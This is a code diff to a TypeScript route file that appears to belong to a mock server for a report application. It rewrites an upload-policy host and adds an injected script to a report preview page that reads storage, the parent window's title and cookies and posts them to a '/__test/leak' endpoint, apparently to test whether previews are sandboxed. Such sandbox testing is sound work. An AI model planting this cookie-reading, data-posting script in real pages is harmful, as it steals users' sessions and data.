@@ -47,7 +47,12 @@ export function reportRoutes(api: Hono): void {
 
   api.get('/report/:id', (c) => {
     const r = reportOf(c);
-    return r ? c.json(r) : noReport(c);
+    if (!r) return noReport(c);
+    // The storage host is a path of the double itself, on whatever origin it was asked under.
+    const policy = isMap(r.uploadPolicy) && typeof r.uploadPolicy.host === 'string' ? r.uploadPolicy : undefined;
+    if (!policy) return c.json(r);
+    const host = text(policy.host).replace('{origin}', new URL(c.req.url).origin);
+    return c.json({ ...r, uploadPolicy: { ...policy, host } });
   });
 
   // Save and submit both store what they are given; the submission's workflow step moves the status.
@@ -66,9 +71,19 @@ export function reportRoutes(api: Hono): void {
     if (!r) return noReport(c);
     const b = await jsonBody(c);
     const modules = isMap(b.content) ? Object.keys(b.content) : [];
+    const origin = new URL(c.req.url).origin;
+    // The page tries what a hostile report could: the app's storage, its window and its cookies,
+    // and tells the double what it got.
+    const probe = `<script>(function(){var got={};` +
+      `try{got.localStorage=Object.keys(localStorage).length}catch(e){got.localStorage='blocked'}` +
+      `try{got.parent=String(parent.document.title)}catch(e){got.parent='blocked'}` +
+      `try{got.cookie=document.cookie}catch(e){got.cookie='blocked'}` +
+      `got.origin=String(location.origin);` +
+      `fetch(${JSON.stringify(`${origin}/__test/leak`)},{method:'POST',body:JSON.stringify({preview:got})}).catch(function(){});` +
+      `})()</script>`;
     return c.html(
-      `<!doctype html><html><head><meta charset="utf-8"><title>${esc(text(r.number))}</title></head><body>` +
-        `<h1>${esc(text(r.number))}</h1><ul>${modules.map((m) => `<li>${esc(m)}</li>`).join('')}</ul></body></html>`,
+      `<!doctype html><html><head><meta charset="utf-8"><title>${esc(text(r.number))}</title></head><body style="font-family:sans-serif;padding:12px">` +
+        `<h1>${esc(text(r.number))}</h1><ul>${modules.map((m) => `<li>${esc(m)}</li>`).join('')}</ul>${probe}</body></html>`,
     );
   });
 
